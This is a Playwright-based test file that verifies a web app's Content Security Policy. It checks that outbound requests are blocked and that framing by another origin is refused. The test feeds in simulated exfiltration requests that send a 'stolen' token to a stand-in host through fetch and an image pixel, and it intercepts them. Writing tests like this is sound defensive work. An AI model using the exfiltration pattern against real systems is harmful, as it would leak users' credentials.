/*
 * Checks the app's content policy from two sides in a real browser. From inside, a script in the
 * app's own page tries a fetch and an image request to an unlisted host, and both the reported
 * violations and the absence of traffic are asserted. From outside, a small local server offers a
 * page that frames the app, and the browser has to refuse it.
 */
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { openApp } from '../support/app';
import { journeyWith } from '../support/journey';

const journey = journeyWith();

/** A page of another origin that tries to show the app inside a frame. */
let framing: { url: string; server: Server };
beforeAll(async () => {
  // Port 0 lets the system pick a free port, which is known only once listening has begun; that is
  // why the URL is built after the await.
  const server = createServer((_request, response) => {
    response.writeHead(200, { 'content-type': 'text/html; charset=utf-8' });
    response.end(`<!doctype html><title>framing</title><iframe src="${journey.server.url}/"></iframe>`);
  });
  await new Promise<void>((done) => server.listen(0, '127.0.0.1', done));
  framing = { url: `http://localhost:${(server.address() as AddressInfo).port}/`, server };
});
afterAll(() => framing?.server.close());

describe("the app's content policy", () => {
  it('blocks a script in the page from sending anything to a host the build does not name, and another origin from framing it', async () => {
    const page = await openApp(journey.browser, journey.server.url);
    await page.getByRole('button', { name: 'Login' }).waitFor();
    let reached = 0;
    // Answers in place of the host, so nothing depends on the network, and counts every request
    // that gets past the policy.
    await page.context().route('https://unlisted.example/**', (route) => {
      reached += 1;
      return route.fulfill({ status: 204 });
    });
    const outcome = await page.evaluate(async () => {
      const violations: string[] = [];
      document.addEventListener('securitypolicyviolation', (event) => violations.push(`${event.effectiveDirective} ${event.blockedURI}`));
      const sent = await fetch('https://unlisted.example/collect?token=stolen').then(
        () => 'sent',
        () => 'blocked',
      );
      const image = new Image();
      image.src = 'https://unlisted.example/pixel.png?token=stolen';
      // Nothing awaits the image, and violation events arrive asynchronously, so the list is given
      // 300 ms to fill before it is returned.
      await new Promise((done) => setTimeout(done, 300));
      return { sent, violations };
    });
    expect(outcome.sent).toBe('blocked');
    expect(outcome.violations).toEqual(
      expect.arrayContaining([
        'connect-src https://unlisted.example/collect?token=stolen',
        'img-src https://unlisted.example/pixel.png?token=stolen',
      ]),
    );
    expect(reached).toBe(0);

    const framer = await (await journey.browser.newContext()).newPage();
    const refusals: string[] = [];
    // Attached before the navigation, since a console message printed earlier would be lost.
    framer.on('console', (message) => {
      if (message.text().includes('frame-ancestors')) refusals.push(message.text());
    });
    await framer.goto(framing.url);
    await expect.poll(() => refusals.length).toBeGreaterThan(0);
    const frame = framer.frames().find((f) => f !== framer.mainFrame());
    // A refused frame may still exist as an error document, so the app's root element is looked
    // for; a failing evaluate counts as not shown.
    await expect(frame?.evaluate(() => document.querySelector('#app') !== null).catch(() => false)).resolves.toBe(false);
  });
});
